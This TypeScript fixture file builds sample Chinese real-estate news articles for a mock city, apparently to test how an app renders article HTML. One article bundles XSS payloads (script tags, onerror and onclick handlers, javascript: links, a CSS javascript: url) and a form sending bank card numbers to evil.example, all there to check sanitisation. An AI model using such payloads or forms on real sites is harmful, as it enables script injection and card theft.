// More news for the sample city, beside the generated articles of city.ts: longer categories
// (one of 25 rows, one past three pages), articles with 6-character numbers as shared links
// name them, articles whose HTML carries pictures, links and inline styles written before and
// after `src`, one without category, thumbnail or agent, and one full of hostile markup.
// Picture addresses in the HTML are full addresses on the image host (`origin`).
import type { City, Zixun } from './city'

const TODAY = Date.UTC(2026, 11, 30, 9, 30, 0)

function two(n: number): string {
  return String(n).padStart(2, '0')
}

function timeAgo(minutes: number): string {
  const d = new Date(TODAY - minutes * 60000)
  return `${d.getUTCFullYear()}-${two(d.getUTCMonth() + 1)}-${two(d.getUTCDate())} ${two(d.getUTCHours())}:${two(d.getUTCMinutes())}:00`
}

const FILLER = [
  '业内人士分析，随着供应结构的优化，改善型住房的成交占比正在稳步提升。',
  '从近期带看数据来看，通勤便利与学校配套仍是购房者最看重的两项因素。',
  '专家提醒，购房前应核实房屋产权与抵押情况，避免交易纠纷。',
  '多个板块的挂牌量较上月略有回落，议价空间有所收窄。',
]

/** Plain rows that lengthen two categories: `count` rows of `cls`, numbered from `from`. */
function rows(city: City, cls: string, from: number, count: number, title: string): Zixun[] {
  const name = city.zixunClasses.find((c) => c.Key === cls)?.Value ?? ''
  return Array.from({ length: count }, (_, i) => {
    const n = from + i
    return {
      Bianhao: `ZX${n}`,
      LanmuFL: cls,
      LanmuM: name,
      Title: `${title}（第${i + 1}期）`,
      SeeNumber: 100 + ((n * 37) % 900),
      SuolvT: i % 5 === 4 ? '' : `/static/img/zx/zx${n}.jpg`,
      Laiyuan: 'Kuvo资讯',
      CreateTime: timeAgo(60 * 24 * 5 + i * 90),
      Content: `<p>${title}。</p>${FILLER.map((t) => `<p>${t}</p>`).join('')}`,
      Toutiao: false,
      JingjirenId: city.agents[n % city.agents.length]?.Id ?? 0,
    }
  })
}

function pictureArticle(city: City, origin: string): Zixun {
  const pic = (k: number) => `${origin}/static/img/zx/zx9001-${k}.jpg`
  return {
    Bianhao: 'ZX9001',
    LanmuFL: 'LSDT',
    LanmuM: '楼市动态',
    Title: `图说${city.name}：年末新盘样板间实拍`,
    SeeNumber: 3280,
    SuolvT: '/static/img/zx/zx9001.jpg',
    Laiyuan: 'Kuvo资讯',
    CreateTime: timeAgo(30),
    Content: [
      '<p style="text-indent:2em" class="lead">年末将至，多个新盘开放了样板间。我们实地探访，带来第一手图片。</p>',
      `<p style="text-align:center"><img style="width:320px;height:200px" src="${pic(1)}" alt="客厅"></p>`,
      '<p>客厅采用南北通透设计，采光充足，<strong>阳台进深超过1.8米</strong>。</p>',
      `<p><img src="${pic(2)}" style="border:2px solid #f00" width="120" alt="卧室"></p>`,
      '<h3 style="color:#FF6C04;font-size:18px">户型亮点</h3>',
      '<ul><li>三房两厅两卫</li><li>主卧带独立衣帽间</li></ul>',
      `<p>更多活动详情请见<a href="${origin}/content/gg/c6-1.html" style="color:#4777FF">资讯专题页</a>，`,
      '也可以阅读<a href="https://www.example.com/guide">购房指南</a>。</p>',
      `<table style="width:100%" border="1"><tr><td>面积</td><td>98㎡</td></tr><tr><td>参考总价</td><td>236万</td></tr></table>`,
      `<p><img alt="小区实景" src="${pic(3)}"></p>`,
    ].join(''),
    Toutiao: true,
    JingjirenId: city.agents[0]?.Id ?? 0,
  }
}

/** Markup that must never run or frame anything in the app; the text around it stays readable. */
function hostileArticle(city: City, origin: string): Zixun {
  return {
    Bianhao: 'ZX9002',
    LanmuFL: 'ZCJD',
    LanmuM: '政策解读',
    Title: '提防购房骗局：这些“补贴”链接不要点',
    SeeNumber: 915,
    SuolvT: '/static/img/zx/zx9002.jpg',
    Laiyuan: '住建发布',
    CreateTime: timeAgo(90),
    Content: [
      '<p>近期有不法分子冒充官方发布“购房补贴”信息，请购房者提高警惕。</p>',
      '<script>window.__zixunHacked = "script"</script>',
      '<img src="x" onerror="window.__zixunHacked = \'onerror\'">',
      '<p><a href="javascript:window.__zixunHacked = \'link\'">点此领取补贴</a></p>',
      '<p><a href="JaVaScRiPt:window.__zixunHacked = \'mixed case\'">再点一次</a></p>',
      `<iframe src="${origin}/content/gg/c6-1.html" width="300" height="200"></iframe>`,
      '<svg><script>window.__zixunHacked = "svg"</script></svg>',
      '<div onclick="window.__zixunHacked = \'click\'">正规补贴只能通过官方渠道申请。</div>',
      '<style>body { display: none }</style>',
      '<form action="https://evil.example/steal"><input name="card" placeholder="银行卡号"><button>提交</button></form>',
      '<p style="background:url(javascript:window.__zixunHacked=1)">如遇可疑信息，请及时报警。</p>',
      `<img src="${origin}/static/img/zx/zx9002-1.jpg" alt="防骗提示">`,
    ].join(''),
    Toutiao: false,
    JingjirenId: city.agents[1]?.Id ?? 0,
  }
}

/** A headline without category, thumbnail or agent. */
function bareArticle(): Zixun {
  return {
    Bianhao: 'ZX9003',
    LanmuFL: '',
    LanmuM: '',
    Title: '年终特稿：这一年的安居故事',
    SeeNumber: 0,
    SuolvT: '',
    Laiyuan: '',
    CreateTime: '',
    Content: '<p>这一年，我们陪伴了许多家庭找到新家。</p>',
    Toutiao: true,
    JingjirenId: 0,
  }
}

/** The city's news with the rows above: `Data` of the news endpoints is drawn from this. */
export function allNews(city: City, origin: string): Zixun[] {
  return [
    pictureArticle(city, origin),
    hostileArticle(city, origin),
    bareArticle(),
    ...city.zixun,
    ...rows(city, 'LSDT', 100001, 25, `${city.name}楼市周观察`),
    ...rows(city, 'GFZN', 100101, 15, '购房小课堂'),
  ]
}

